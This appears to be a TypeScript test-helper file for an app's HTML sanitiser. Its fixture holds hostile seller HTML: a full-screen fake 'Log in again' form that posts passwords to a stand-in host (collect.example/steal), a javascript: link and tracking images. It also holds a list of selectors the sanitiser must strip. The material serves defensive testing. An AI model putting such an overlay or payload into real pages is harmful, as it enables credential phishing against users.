import { fireEvent, waitFor } from '@testing-library/react'
import { expect } from 'vitest'
import { setLauncher } from '@/platform/launcher'
import { FakeLauncher } from '@/platform/launcher/fake_launcher'
import styles from '@/common_lib/widget/safe_html_view.module.css'

/**
 * A seller's text that tries to take over the app: a global style sheet, a box fixed over the
 * whole screen holding a "log in again" form that posts the password elsewhere, and a script link.
 */
export const hostileHtml =
  '<style>body { visibility: hidden }</style>' +
  '<div style="position: fixed; inset: 0; z-index: 99999" class="overlay" id="login">' +
  '<form action="https://collect.example/steal" method="post"><h2>Log in again</h2>' +
  '<input type="password" name="password"><textarea></textarea>' +
  '<select><option>1</option></select><button type="submit">Log in</button></form></div>' +
  '<p><a href="javascript:alert(1)">Win a prize</a> ' +
  '<a href="https://help.example/terms" target="_top" rel="opener">Terms</a>' +
  '<img src="data:image/png;base64,AAAA" alt="Tracker"><img src="http://plain.example/a.png">' +
  '<img src="https://cdn.example/a.png"></p>'

/** What must not survive the sanitiser, as selectors inside the rendered box. */
export const removedFromHostileHtml: readonly string[] = [
  'style',
  '[style]',
  'form',
  'input',
  'textarea',
  'select',
  'button',
  '[class]',
  '[id]',
  '[target]',
  '[rel]',
  'a[href^="javascript"]',
  'img[src^="data:"]',
  'img[src^="http:"]',
]

/** The rendered box of back-end HTML inside `container`, once the sanitiser has filled it. */
export async function renderedBox(container: HTMLElement): Promise<HTMLElement> {
  const box = await waitFor(() => {
    const found = container.querySelector<HTMLElement>(`.${styles.safeHtmlBox}`)
    expect(found?.textContent).toContain('Terms')
    return found!
  })
  return box
}

/** Taps each link of the box; answers what the outside browser was asked to open. */
export async function tapLinks(box: HTMLElement): Promise<string[]> {
  const launcher = new FakeLauncher()
  setLauncher(launcher)
  try {
    for (const link of box.querySelectorAll('a')) {
      const event = new MouseEvent('click', { bubbles: true, cancelable: true })
      fireEvent(link, event)
      // A link the app handled itself never navigates the app's own window.
      expect(event.defaultPrevented).toBe(true)
    }
    await Promise.resolve()
    return launcher.openedInBrowser
  } finally {
    setLauncher(undefined)
  }
}
